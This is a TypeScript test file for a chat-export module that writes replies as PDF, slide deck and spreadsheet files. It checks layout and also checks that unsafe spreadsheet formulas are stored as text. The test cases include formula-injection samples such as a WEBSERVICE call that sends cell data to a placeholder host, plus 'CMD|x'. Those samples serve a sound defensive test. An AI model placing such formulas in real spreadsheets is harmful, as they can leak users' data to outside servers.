import { describe, expect, it } from 'vitest';
import { strFromU8, unzipSync } from 'fflate';
import { buildExportFile } from './export_file';
import { PdfInk } from './pdf_fonts';
import { CHAT_TEXT_WIDTH, chatPdf, chatPdfLines, replyPdf, wrapRuns, wrapToWidth } from './pdf_writer';
import { buildDeck, cutTitle, shortenBullet } from './pptx_deck';
import { cellValue, columnName, isSafeFormula, replyXlsx } from './xlsx_writer';
import { xmlText } from './xml_text';
import { drawnText, pdfSource, testPdfFonts } from './testing/pdf_fonts';

const ascii = pdfSource;

describe('PDF writer', () => {
  it('points every xref entry exactly at its object', () => {
    const text = ascii(replyPdf(Array.from({ length: 200 }, (_, i) => `Paragraph ${i}.`).join('\n\n'), testPdfFonts));
    const xref = Number(/startxref\n(\d+)\n%%EOF\n$/.exec(text)![1]);
    expect(text.slice(xref, xref + 4)).toBe('xref');
    const offsets = [...text.slice(xref).matchAll(/^(\d{10}) 00000 n $/gm)].map((m) => Number(m[1]));
    expect(offsets.length).toBeGreaterThan(8);
    offsets.forEach((offset, i) => expect(text.startsWith(`${i + 1} 0 obj\n`, offset)).toBe(true));
    for (const m of text.matchAll(/<< \/Length (\d+)[^>]*>>\nstream\n/g)) {
      const start = m.index! + m[0].length;
      expect(text.slice(start + Number(m[1]), start + Number(m[1]) + 10)).toBe('\nendstream');
    }
  });

  it('writes an empty chat as its two header lines and "Empty chat."', () => {
    expect(chatPdfLines([], new PdfInk(testPdfFonts)).map((l) => l.text)).toEqual(['Orvane chat', '', 'Empty chat.']);
  });

  it('breaks a word wider than the line, and loses nothing where it cuts', () => {
    const lines = wrapToWidth(`${'x'.repeat(119)}(tail`, CHAT_TEXT_WIDTH, new PdfInk(testPdfFonts));
    expect(lines.join('')).toBe(`${'x'.repeat(119)}(tail`);
    expect(lines.length).toBeGreaterThan(1);
    const shown = drawnText(chatPdf([{ role: 'user', content: `${'x'.repeat(119)}(tail` }], testPdfFonts));
    expect(shown.map((s) => s.text).join('')).toContain(`${'x'.repeat(119)}(tail`);
  });

  it('wraps at the width without breaking at white space', () => {
    const lines = wrapRuns([{ text: 'aaa bbb ccc', bold: false, italic: false }], 7);
    expect(lines.map((l) => l.map((r) => r.text).join(''))).toEqual(['aaa bbb ', 'ccc']);
  });
});

describe('PPTX deck', () => {
  const rows = (n: number, columns: number) =>
    [
      `|${' h |'.repeat(columns)}`,
      `|${'---|'.repeat(columns)}`,
      ...Array.from({ length: n }, (_, i) => `|${` ${i} |`.repeat(columns)}`),
    ].join('\n');

  it('splits 3 columns by 20 rows into table slides of 8, 8 and 4 rows', () => {
    const deck = buildDeck(`# T\n\n## Data\n\n${rows(20, 3)}`);
    const tables = deck.slides.filter((s) => s.kind === 'table');
    expect(tables.map((s) => s.kind === 'table' && s.rows.length - 1)).toEqual([8, 8, 4]);
  });

  it('turns 7 columns into one bullet per data row', () => {
    const deck = buildDeck(`# T\n\n## Wide\n\n${rows(2, 7)}`);
    expect(deck.slides.map((s) => s.kind)).toEqual(['title', 'bullets']);
    const slide = deck.slides[1];
    expect(slide.kind === 'bullets' && slide.bullets.map((b) => b.text)).toEqual([
      'h: 0, h: 0, h: 0, h: 0, h: 0, h: 0, h: 0',
      'h: 1, h: 1, h: 1, h: 1, h: 1, h: 1, h: 1',
    ]);
  });

  it('puts at most six bullets on a slide and a seventh on the next', () => {
    const deck = buildDeck(`# T\n\n## S\n\n${Array.from({ length: 7 }, (_, i) => `- b${i}`).join('\n')}`);
    expect(deck.slides.map((s) => (s.kind === 'bullets' ? s.bullets.length : s.kind))).toEqual(['title', 6, 1]);
  });

  it('takes the deck title and the subtitle from the top', () => {
    const deck = buildDeck('# Coffee\n\nA short lead.\n\n## Beans\n\n- arabica');
    expect(deck.slides[0]).toEqual({ kind: 'title', title: 'Coffee', subtitle: 'A short lead.' });
    expect(buildDeck('Just text').title).toBe('Orvane');
  });

  it('titles each slide by its heading, a bold line as well as a "#" one', () => {
    const titles = (text: string) => buildDeck(text).slides.map((s) => s.title);
    const bold = '**Trip plan**\n\n**Day 1**\n\n- arrive\n- check in\n\n**Day 2**\n\n- hike';
    expect(titles(bold)).toEqual(['Trip plan', 'Trip plan', 'Day 1', 'Day 2']);
    expect(titles('# Trip\n\n## Day 1\n\n**Morning**\n\n- arrive')).toEqual(['Trip', 'Day 1']);
    expect(buildDeck('# Trip\n\n## Day 1\n\n**Morning**\n\n- arrive').slides[1]).toMatchObject({
      bullets: [{ text: 'Morning', bold: true }, { text: 'arrive' }],
    });
  });

  it('shortens a long bullet to its first sentence, or cuts it with "…"', () => {
    const long = `This first sentence is what the slide shows. ${'More words. '.repeat(30)}`;
    expect(shortenBullet(long)).toBe('This first sentence is what the slide shows.');
    const cut = shortenBullet('word '.repeat(40));
    expect(cut.length).toBeLessThanOrEqual(121);
    expect(cut.endsWith('word\u2026')).toBe(true);
    expect(cutTitle('a'.repeat(100), 80)).toBe(`${'a'.repeat(79)}\u2026`);
  });
});

describe('XLSX cells', () => {
  it.each([
    ['$1,200.50', { kind: 'number', value: 1200.5, style: 2 }],
    ['12%', { kind: 'number', value: 0.12, style: 3 }],
    ['1 200 EUR', { kind: 'number', value: 1200, style: 2 }],
    ['42', { kind: 'number', value: 42, style: 0 }],
    ['3.50', { kind: 'number', value: 3.5, style: 2 }],
    ['R&D', { kind: 'text', text: 'R&D' }],
    ['=SUM(B2:B3)', { kind: 'formula', formula: 'SUM(B2:B3)' }],
    ['=(B2+B3)*2/C4', { kind: 'formula', formula: '(B2+B3)*2/C4' }],
    ['=WEBSERVICE("https://x.example/?"&A2)', { kind: 'text', text: '=WEBSERVICE("https://x.example/?"&A2)' }],
    ['=HYPERLINK("https://x.example")', { kind: 'text', text: '=HYPERLINK("https://x.example")' }],
    ['=SUM(B2:B3)+WEBSERVICE(A1)', { kind: 'text', text: '=SUM(B2:B3)+WEBSERVICE(A1)' }],
    ['=((B2)', { kind: 'text', text: '=((B2)' }],
    ['=', { kind: 'text', text: '=' }],
  ])('%s is %j', (text, cell) => {
    expect(cellValue(text)).toEqual(cell);
  });

  it('keeps only arithmetic and range aggregates as formulas', () => {
    expect(['SUM(A1:B9)', 'MAX( C2 : C3 )', 'A1-3', '2*(3+4)'].every(isSafeFormula)).toBe(true);
    expect(['CMD|x', 'A1&A2', 'INDIRECT("A1")', 'SUM(A1,B2)', ''].some(isSafeFormula)).toBe(false);
  });

  it('caches SUM over the number cells of its range', () => {
    const bytes = replyXlsx('| a | b |\n|---|---|\n| x | 1 |\n| y | 2 |\n| t | =SUM(B2:B3) |')!;
    const sheet = strFromU8(unzipSync(bytes)['xl/worksheets/sheet1.xml']);
    expect(sheet).toContain('<c r="B4"><f>SUM(B2:B3)</f><v>3</v></c>');
    expect(sheet).toContain('<pane ySplit="1" topLeftCell="A2" activePane="bottomLeft" state="frozen"/>');
  });

  it("keeps a cell's link: its text in the cell, its address a hyperlink of the cell", () => {
    const parts = unzipSync(replyXlsx('| Shop | Price |\n|---|---|\n| [Tents](https://example.com/t) | 120 |')!);
    const sheet = strFromU8(parts['xl/worksheets/sheet1.xml']);
    expect(sheet).toContain('<c r="A2" t="inlineStr"><is><t xml:space="preserve">Tents</t></is></c>');
    expect(sheet).toContain('<hyperlinks><hyperlink ref="A2" r:id="rId1"/></hyperlinks>');
    expect(strFromU8(parts['xl/worksheets/_rels/sheet1.xml.rels'])).toContain(
      'Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink" Target="https://example.com/t" TargetMode="External"',
    );
  });

  it('names columns past Z', () => {
    expect([0, 25, 26, 51, 52, 701, 702].map(columnName)).toEqual(['A', 'Z', 'AA', 'AZ', 'BA', 'ZZ', 'AAA']);
  });
});

describe('hostile reply text', () => {
  const texts = [
    '\u0000\u0001 ctrl \u001b \uFFFE',
    'lone \uD83D high and \uDE00 low',
    'x'.repeat(100_000),
    `| ${Array.from({ length: 50 }, (_, i) => `c${i}`).join(' | ')} |\n| ${'v | '.repeat(50)}`,
    '',
    '   \n\n  ',
  ];
  it.each(texts.map((t) => [t.slice(0, 20), t]))('%j gives a file or null, never a throw', (_, text) => {
    for (const kind of ['pdf', 'docx', 'xlsx', 'pptx'] as const) {
      const file = buildExportFile(kind, text, testPdfFonts);
      if (!text.trim()) expect(file).toBeNull();
      else {
        expect(file!.bytes.length).toBeGreaterThan(0);
        if (file!.name.endsWith('.pdf')) expect(ascii(file!.bytes.slice(0, 8))).toBe('%PDF-1.4');
        else
          for (const xml of Object.values(unzipSync(file!.bytes)).map((b) => strFromU8(b)))
            // eslint-disable-next-line no-control-regex -- the characters XML cannot hold
            expect(xml).not.toMatch(/[\u0000-\u0008\u000B\u000C\u000E-\u001F\uFFFE\uFFFF]/);
      }
    }
  });

  it('escapes and drops in one XML-text helper', () => {
    expect(xmlText('R&D <5% "q"\u0001\uD800')).toBe('R&amp;D &lt;5% &quot;q&quot;');
  });
});
